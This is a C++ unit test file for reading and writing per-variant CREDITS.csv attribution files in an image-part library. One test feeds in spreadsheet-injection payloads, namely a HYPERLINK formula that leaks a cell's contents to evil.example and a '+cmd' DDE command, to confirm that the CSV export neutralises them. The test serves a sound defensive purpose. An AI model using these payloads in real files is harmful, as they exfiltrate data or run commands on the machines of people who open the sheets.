/*
 * Builds a small library on disk, reads its CREDITS.csv files and checks which row credits each
 * variant, how unusable rows are told, and what is written out for the variants some compositions
 * draw. The credits files must be written before ReadLibraryCredits runs, and it needs the loaded
 * strips to know which names are variants. Problems gather in a vector of the caller while the
 * usable rows still count. VariantsUsed turns compositions into a sorted list without doubles, and
 * EncodeCredits joins that list with the credits as CSV.
 */
#include "credits/Credits.h"

#include "compose/Composition.h"
#include "compose/VariantsUsed.h"
#include "credits/Csv.h"
#include "reading/ReadCredits.h"
#include "strips/PartStrips.h"

#include "support/Fixtures.h"

#include <gtest/gtest.h>

namespace varnhold {
namespace {

using testing::MakeImage;
using testing::TempFolder;
using testing::WriteBmp;
using testing::WriteBytes;

// A library of a few one-colour variants: Head "01 a.bmp", "02 b.bmp", "03 c.bmp"; Torso
// "01 t.bmp"; Legs "01 l.bmp", "02 m.bmp"; Arm left "01 arm.bmp".
class CreditsLibrary : public ::testing::Test {
protected:
    void SetUp() override
    {
        const struct {
            const char* Part;
            const char* File;
        } variants[] = {{"Head", "01 a.bmp"}, {"Head", "02 b.bmp"}, {"Head", "03 c.bmp"}, {"Torso", "01 t.bmp"},
                        {"Legs", "01 l.bmp"}, {"Legs", "02 m.bmp"}, {"Arm left", "01 arm.bmp"}};
        // Seven steps of 0x101010 end at 0x8090A0, so the variants differ in colour and none comes
        // near white, which would count as empty.
        Rgb colour = 0x102030;
        for (const auto& variant : variants) {
            folder_.MakeFolder(variant.Part);
            WriteBmp(folder_.File(QString::fromUtf8(variant.Part) + "/" + QString::fromUtf8(variant.File)),
                     MakeImage(4, 4, colour += 0x101010));
        }
    }

    // The path ends in a slash, so the tests append file names straight to it.
    QString Library() const { return folder_.Path(); }
    void Write(const QString& relative, const QByteArray& text) const { WriteBytes(folder_.File(relative), text); }

    PartStrips Strips() const
    {
        PartStrips strips;
        LoadPartStrips(strips, Library());
        return strips;
    }

    // GoogleTest makes a new fixture object for each test, so each starts with a folder of its own
    // and sees no credits file of another.
    TempFolder folder_;
};

TEST_F(CreditsLibrary, AFileRowWinsOverStarAndAPartFoldersRowsWinOverTheRoots)
{
    // The last row names its file in another case and has no url. Its credit is taken whole: the
    // empty url is not filled in from the * row.
    Write("CREDITS.csv", "file,author,licence,url\r\n"
                         "*,Root Every,CC0,https://root.example\r\n"
                         "Torso/*,Root Torso,CC-BY 4.0,https://torso.example\r\n"
                         "Head/02 b.bmp,Root Head B,OGA-BY 3.0,https://rootb.example\r\n"
                         "legs/01 L.bmp,Root Legs,CC0,\r\n");
    Write("Head/CREDITS.csv", "file,author,licence,url\n01 A.BMP,Ann,CC-BY 4.0,https://ann.example\n");
    // Columns in another order, the American spelling, the file's name in another case.
    Write("Torso/credits.CSV", "URL,License,Author,File\nhttps://tess.example,CC-BY-SA 3.0,Tess,*\n");
    const PartStrips strips = Strips();
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), strips, problems);
    // The text after << is evaluated only when the check fails, so front() is not called on an
    // empty vector.
    EXPECT_TRUE(problems.empty()) << problems.front().Message().toStdString();

    const struct {
        Part InPart;
        const char* File;
        Credit Expected;
    } rows[] = {
        {Part::Head, "01 a.bmp", {"Ann", "CC-BY 4.0", "https://ann.example"}},            // the part folder's row
        {Part::Head, "02 b.bmp", {"Root Head B", "OGA-BY 3.0", "https://rootb.example"}}, // the root's row for the file
        {Part::Head, "03 c.bmp", {"Root Every", "CC0", "https://root.example"}},          // the root's *
        {Part::Torso, "01 t.bmp", {"Tess", "CC-BY-SA 3.0", "https://tess.example"}},      // the part's * over the root's Torso/*
        {Part::Legs, "01 l.bmp", {"Root Legs", "CC0", ""}},
        {Part::Legs, "02 m.bmp", {"Root Every", "CC0", "https://root.example"}},
        {Part::ArmLeft, "01 arm.bmp", {"Root Every", "CC0", "https://root.example"}},
    };
    for (const auto& row : rows)
        EXPECT_EQ(credits.Of(row.InPart, row.File), row.Expected) << row.File;
}

TEST_F(CreditsLibrary, AVariantNobodyCreditsHasEmptyFields)
{
    Write("Head/CREDITS.csv", "file,author,licence,url\n01 a.bmp,Ann,CC0,\n");
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), Strips(), problems);
    EXPECT_EQ(credits.Of(Part::Head, "01 a.bmp"), (Credit{"Ann", "CC0", ""}));
    EXPECT_EQ(credits.Of(Part::Head, "02 b.bmp"), Credit{});
    EXPECT_EQ(credits.Of(Part::Torso, "01 t.bmp"), Credit{});
    // Neither a variant without a row nor a folder without a credits file is a problem.
    EXPECT_TRUE(problems.empty());
}

TEST_F(CreditsLibrary, RowsThatCannotBeUsedAreProblemsNamingTheFileAndLine)
{
    Write("Head/CREDITS.csv", "file,author,licence,url\n"
                              "01 a.bmp,Ann,CC0,https://ann.example\n"
                              "01 a.bmp,Bob,CC0,https://bob.example\n"
                              ",Nobody,CC0,\n"
                              "09 gone.bmp,Gone,CC0,\n"
                              "02 b.bmp,Too,Few\n"
                              "\"bad\"x,a,b,c\n"
                              "\"02 b.bmp\",\"Bea, the elder\",CC0,\n");
    Write("CREDITS.csv", "file,author,licence,url\n"
                         "*,Root,CC0,\n"
                         "*,Root again,CC0,\n"
                         "Tail/x.bmp,Who,CC0,\n"
                         "Legs/09 gone.bmp,Who,CC0,\n");
    // A header without the file column: none of the file's rows can be placed.
    Write("Legs/CREDITS.csv", "name,author,licence,url\n01 l.bmp,Lee,CC0,\n");
    // A folder with the name of a credits file is found as one and then cannot be read.
    QDir(Library()).mkpath("Torso/CREDITS.csv");
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), Strips(), problems);

    const QString head = Library() + "Head/CREDITS.csv";
    const QString root = Library() + "CREDITS.csv";
    // Problems come in part order, Head, Torso, Legs, with the root's file last, and by line
    // within a file. A header that cannot be used is told once for the whole file.
    const QStringList expected{
        head + ", line 3: a second row for 01 a.bmp; the one on line 2 counts",
        head + ", line 4: no file named",
        head + ", line 5: 09 gone.bmp names no variant in this folder",
        head + ", line 6: 3 fields where the first row names 4",
        head + ", line 7: text after the closing quote of a field",
        Library() + "Torso/CREDITS.csv: not a file that can be read",
        Library() + "Legs/CREDITS.csv, line 1: the first row must name the columns file,author,licence,url; no credit "
                    "in this file is used",
        root + ", line 3: a second row for *; the one on line 2 counts",
        root + ", line 4: Tail/x.bmp names no part folder: here a file is * or PART/FILE, such as Head/* or "
               "\"Head/1 hood.png\"",
        root + ", line 5: Legs/09 gone.bmp names no variant in Legs",
    };
    QStringList messages;
    for (const CreditsProblem& problem : problems)
        messages << problem.Message();
    EXPECT_EQ(messages, expected);
    // The rows that could be used still are.
    EXPECT_EQ(credits.Of(Part::Head, "01 a.bmp"), (Credit{"Ann", "CC0", "https://ann.example"}));
    EXPECT_EQ(credits.Of(Part::Head, "02 b.bmp"), (Credit{"Bea, the elder", "CC0", ""}));
    // The Legs file fell out with its header, so the root's * applies, and of its two rows the
    // first.
    EXPECT_EQ(credits.Of(Part::Legs, "01 l.bmp"), (Credit{"Root", "CC0", ""}));
}

TEST_F(CreditsLibrary, AHugeOrUnreadableCreditsFileIsAProblemAndTheOthersAreRead)
{
    // One byte more than 16 MiB. The message gives the size, not a bad header, so the size is
    // looked at before the text.
    WriteBytes(folder_.File("Head/CREDITS.csv"), QByteArray(16 * 1024 * 1024 + 1, 'x'));
    Write("Torso/CREDITS.csv", "file,author,licence,url\n*,Tess,CC0,\n");
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), Strips(), problems);
    ASSERT_EQ(problems.size(), 1u);
    EXPECT_EQ(problems[0].Message(),
              Library() + "Head/CREDITS.csv: far too large for a credits file (16777217 bytes)");
    EXPECT_EQ(credits.Of(Part::Torso, "01 t.bmp"), (Credit{"Tess", "CC0", ""}));
}

TEST_F(CreditsLibrary, TheCreditsOfWhatCompositionsDrawListEachVariantOnceByPartThenFile)
{
    Write("Head/CREDITS.csv", "file,author,licence,url\n02 b.bmp,\"Smith, Ann\",CC-BY 4.0,https://ann.example\n");
    const PartStrips strips = Strips();
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), strips, problems);

    // Torso 01 t.bmp is picked twice and must be listed once, 01 a.bmp comes later than 02 b.bmp
    // but sorts before it, and 09 gone.bmp is in no strip and so drops out.
    Composition first;
    first.Parts[Part::Head].Variant = "02 b.bmp";
    first.Parts[Part::Torso].Variant = "01 t.bmp";
    Composition second;
    second.Parts[Part::Legs].Variant = "02 m.bmp";
    second.Parts[Part::Head].Variant = "01 a.bmp";
    second.Parts[Part::Torso].Variant = "01 t.bmp";
    Composition missing;
    missing.Parts[Part::Head].Variant = "09 gone.bmp";

    const std::vector<UsedVariant> used = VariantsUsed({first, second, missing}, strips);
    const std::vector<UsedVariant> expected{
        {Part::Head, "01 a.bmp"}, {Part::Head, "02 b.bmp"}, {Part::Torso, "01 t.bmp"}, {Part::Legs, "02 m.bmp"}};
    EXPECT_EQ(used, expected);
    // A field with a comma is quoted, a variant without a credit keeps its row with empty fields,
    // and lines end in CR LF even though the file read used LF.
    EXPECT_EQ(EncodeCredits(used, credits), QByteArray("part,file,author,licence,url\r\n"
                                                       "Head,01 a.bmp,,,\r\n"
                                                       "Head,02 b.bmp,\"Smith, Ann\",CC-BY 4.0,https://ann.example\r\n"
                                                       "Torso,01 t.bmp,,,\r\n"
                                                       "Legs,02 m.bmp,,,\r\n"));
}

// A third party's credits file may hold cells a spreadsheet would run, and bytes a terminal
// would obey: the credits written for a sheet carry neither, while reading keeps them as written.
TEST_F(CreditsLibrary, CreditsWrittenForASpreadsheetCarryNoFormulaAndNoControlCharacter)
{
    // QByteArray stops at the first zero byte of a literal, so the zero is added as a piece of its
    // own.
    Write("Head/CREDITS.csv", QByteArray("file,author,licence,url\n"
                                         "01 a.bmp,\"=HYPERLINK(\"\"http://evil.example/\"\"&A1,\"\"x\"\")\","
                                         "+cmd|' /C calc'!A0,@SUM(1)\n"
                                         "02 b.bmp,-2+3,\"\tTab\",\"\rCR\"\n"
                                         "03 c.bmp,Nul")
                                  + QByteArray(1, '\0') + QByteArray("Esc\x1b[2J,CC0 = fine,https://ok.example/?a=-1\n"));
    const PartStrips strips = Strips();
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), strips, problems);
    ASSERT_TRUE(problems.empty()) << problems.front().Message().toStdString();
    EXPECT_EQ(credits.Of(Part::Head, "01 a.bmp").Author, "=HYPERLINK(\"http://evil.example/\"&A1,\"x\")");
    // The length is given because the text holds a zero byte: 3 + 1 + 3 + 1 + 3 is 11.
    EXPECT_EQ(credits.Of(Part::Head, "03 c.bmp").Author, QString::fromUtf8("Nul\0Esc\x1b[2J", 11));

    Composition all;
    all.Parts[Part::Head].Variant = "01 a.bmp";
    Composition second;
    second.Parts[Part::Head].Variant = "02 b.bmp";
    Composition third;
    third.Parts[Part::Head].Variant = "03 c.bmp";
    // A cell that starts with =, +, -, @, tab or CR gets an apostrophe in front; the signs inside
    // ?a=-1 and CC0 = fine are left alone. The zero byte and Esc are dropped, while the tab and
    // the CR stay, the CR making its cell quoted.
    EXPECT_EQ(EncodeCredits(VariantsUsed({all, second, third}, strips), credits),
              QByteArray("part,file,author,licence,url\r\n"
                         "Head,01 a.bmp,\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1,\"\"x\"\")\","
                         "'+cmd|' /C calc'!A0,'@SUM(1)\r\n"
                         "Head,02 b.bmp,'-2+3,'\tTab,\"'\rCR\"\r\n"
                         "Head,03 c.bmp,NulEsc[2J,CC0 = fine,https://ok.example/?a=-1\r\n"));
}

TEST(InertCell, OnlyCellsASpreadsheetWouldRunAreMarked)
{
    // Control characters go before the first character is judged: Esc followed by =1 becomes '=1,
    // where the other order would leave =1 bare. A leading space or apostrophe gets no mark, and
    // line breaks are kept. One literal is split before its b, which would otherwise be read as a
    // hex digit of the escape.
    const struct {
        QString Cell;
        QString Written;
    } rows[] = {
        {"=1+1", "'=1+1"},         {"+1", "'+1"},          {"-1", "'-1"},       {"@A1", "'@A1"},
        {"\t=1", "'\t=1"},         {"\r=1", "'\r=1"},      {"1-1", "1-1"},      {"a=b", "a=b"},
        {"", ""},                  {"'=1", "'=1"},         {" =1", " =1"},      {"two\nlines", "two\nlines"},
        {QString::fromUtf8("\x1b=1"), "'=1"},             {QString::fromUtf8("a\x7f\xc2\x9b" "b"), "ab"},
        {QString::fromUtf8("Åsa Öberg"), QString::fromUtf8("Åsa Öberg")},
    };
    for (const auto& row : rows)
        EXPECT_EQ(InertCell(row.Cell), row.Written) << row.Cell.toStdString();
}

// A credits file is bounded by its rows as well as its bytes: a file of short rows is read as
// far as any library's credits go, and its problems are told as a few and a count.
TEST_F(CreditsLibrary, AFileOfCountlessShortRowsIsReadSoFarAndToldInAFewLines)
{
    QByteArray text = "file,author,licence,url\n*,Ann,CC0,\n";
    for (int row = 0; row < 150000; ++row)
        text += "x\n";
    Write("Head/CREDITS.csv", text);
    // Each file has its own count, so the one bad row here is told in full after the many of Head.
    Write("Torso/CREDITS.csv", "file,author,licence,url\n*,Tess,CC0,\nbad\n");
    std::vector<CreditsProblem> problems;
    const LibraryCredits credits = ReadLibraryCredits(Library(), Strips(), problems);

    const QString head = Library() + "Head/CREDITS.csv";
    QStringList expected;
    for (int line = 3; line < 13; ++line)
        expected << head + QStringLiteral(", line %1: 1 fields where the first row names 4").arg(line);
    expected << head + ": 99988 more rows cannot be used"
             << head + ", line 100001: more than 100000 rows; this row and those after it are not read"
             << Library() + "Torso/CREDITS.csv, line 3: 1 fields where the first row names 4";
    QStringList messages;
    for (const CreditsProblem& problem : problems)
        messages << problem.Message();
    EXPECT_EQ(messages, expected);
    EXPECT_EQ(credits.Of(Part::Head, "01 a.bmp"), (Credit{"Ann", "CC0", ""}));
    EXPECT_EQ(credits.Of(Part::Torso, "01 t.bmp"), (Credit{"Tess", "CC0", ""}));
}

} // namespace
} // namespace varnhold
